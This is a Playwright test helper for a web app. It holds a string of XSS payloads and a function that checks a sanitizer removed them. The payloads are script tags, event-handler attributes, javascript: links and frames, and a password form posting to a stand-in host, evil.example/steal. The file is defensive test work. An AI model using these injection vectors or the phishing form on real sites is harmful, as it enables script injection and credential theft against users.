import type { Locator, Page } from '@playwright/test'
import { expect } from './fixtures'

/**
 * Server HTML that tries everything: scripts, event attributes, `javascript:`
 * links, a password form, frames, a style sheet. Each trick sets `window.__pwned`.
 */
export const HOSTILE_HTML =
  '<p class="hostile-ok">Readable text</p>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="x" onerror="window.__pwned = \'onerror\'">' +
  '<a class="hostile-link" href="javascript:window.__pwned = \'href\'">a link</a>' +
  '<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>' +
  '<svg><script>window.__pwned = "svg"</script></svg><svg onload="window.__pwned = \'onload\'"></svg>' +
  '<iframe src="javascript:window.__pwned = \'frame\'"></iframe>' +
  '<style>body { display: none }</style>' +
  '<div onclick="window.__pwned = \'click\'" class="hostile-click">tap</div>'

/**
 * The server HTML inside `root` was made harmless: its text is there, nothing ran
 * (also after tapping the link and the element that had a handler), and no form,
 * input, frame, script or event attribute is left.
 */
export async function expectDisarmed(page: Page, root: Locator): Promise<void> {
  const html = root.locator('.safe-html').first()
  await expect(html.locator('.hostile-ok')).toHaveText('Readable text')
  const left = await html.evaluate((el) => ({
    tags: Array.from(el.querySelectorAll('script, form, input, button, textarea, select, iframe, style, object, embed')).map((e) => e.tagName),
    handlers: Array.from(el.querySelectorAll('*')).flatMap((e) => Array.from(e.attributes).filter((a) => /^on/i.test(a.name)).map((a) => a.name)),
    scriptLinks: Array.from(el.querySelectorAll('[href], [src]')).filter((e) => /^\s*javascript:/i.test(e.getAttribute('href') ?? e.getAttribute('src') ?? '')).length,
  }))
  expect(left).toEqual({ tags: [], handlers: [], scriptLinks: 0 })
  const link = html.locator('.hostile-link')
  if (await link.count()) await link.click()
  await html.locator('.hostile-click').click()
  await page.waitForTimeout(200)
  expect(await page.evaluate(() => (window as any).__pwned ?? null)).toBeNull()
  await expect(page.locator('body')).toBeVisible()
}
